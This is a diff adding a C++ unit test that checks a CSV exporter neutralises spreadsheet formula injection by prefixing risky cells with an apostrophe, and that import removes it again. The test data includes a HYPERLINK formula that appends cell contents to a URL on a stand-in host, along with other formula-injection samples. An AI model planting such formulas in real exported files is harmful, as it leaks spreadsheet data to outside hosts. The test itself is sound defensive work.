@@ -267,4 +267,63 @@ TEST(ExportCsv, OwnTitlesQuotedCellsAndTheChosenEncoding) {
     EXPECT_TRUE(sjisBytes.contains(t.At(0)[Field::Napr]));
 }
 
+TEST(ExportCsv, CellsASpreadsheetWouldEvaluateAreWrittenAsTextAndComeBackUnchanged) {
+    struct Case {
+        int column;  // 0 name, 2 telephone, 4 address, 5 remark
+        const char16_t* stored;
+        const char16_t* written;  // the cell between its quotes
+    };
+    const Case cases[] = {
+        {5, u"MEM1:=HYPERLINK('http://example.com/'&A1,'x')",
+         u"'=HYPERLINK('http://example.com/'&A1,'x')"},
+        {0, u"+SUM(A1)", u"'+SUM(A1)"},
+        {0, u"-2+3", u"'-2+3"},
+        {4, u"@SUM(1)\x1f二行目", u"'@SUM(1)\n二行目"},
+        // A remark that really begins with apostrophes before "=" takes one more.
+        {5, u"MEM1:'=1", u"''=1"},
+        {5, u"MEM1:''-1", u"'''-1"},
+        {5, u"MEM1:'a", u"'a"},
+        {5, u"MEM1:a=1", u"a=1"},
+        // Telephone numbers stay as dialled; anything else in the number field does not.
+        {2, u"+81-3-1234-5678\x1f-123 (4)#5", u"+81-3-1234-5678\n-123 (4)#5"},
+        {2, u"=1+1", u"'=1+1"},
+        {2, u"+81 内線", u"'+81 内線"},
+    };
+    const Field fields[] = {Field::Name, Field::Napr, Field::Tel1,
+                            Field::Zipc, Field::Adr1, Field::Rmrk};
+    RecordTables t;
+    std::vector<int> order;
+    for (const Case& c : cases) {
+        Record r;
+        r[Field::Name] = S(u"名");
+        r[Field::Napr] = S(u"な");
+        r[Field::Rmrk] = kRemarkPrefix;
+        r[fields[c.column]] = S(c.stored);
+        order.push_back(*t.Add(r));
+    }
+    const QByteArray utf8 = Export(t, order, ExportFormat::CsvUtf8Bom);
+    const QStringList rows = QString::fromUtf8(utf8.sliced(3)).split(u"\r\n"_qs);
+    ASSERT_EQ(rows.size(), static_cast<qsizetype>(std::size(cases)) + 2);
+    for (std::size_t i = 0; i < std::size(cases); ++i) {
+        const QString& row = rows[static_cast<qsizetype>(i) + 1];
+        const QStringList cells = row.mid(1).chopped(1).split(u"\",\""_qs);
+        EXPECT_EQ(cells.value(cases[i].column), QString::fromUtf16(cases[i].written))
+            << row.toStdString();
+    }
+    // The reader takes off exactly the one apostrophe the writer put on.
+    ExpectRoundTrip(t, DirectoryBytes(t, RebuildReadingIndex(t, true)));
+
+    // A tab or CR before them never comes back from an import (the entry form makes a tab a
+    // blank), so these are checked as written only.
+    RecordTables leads;
+    Record r;
+    r[Field::Name] = "\t=x";
+    leads.Add(r);
+    r[Field::Name] = "\r=x";
+    leads.Add(r);
+    const QByteArray sjisBytes = Export(leads, {0, 1}, ExportFormat::CsvShiftJis);
+    EXPECT_TRUE(sjisBytes.contains("\r\n\"'\t=x\",")) << sjisBytes.toStdString();
+    EXPECT_TRUE(sjisBytes.contains("\r\n\"'\r=x\",")) << sjisBytes.toStdString();
+}
+
 }  // namespace
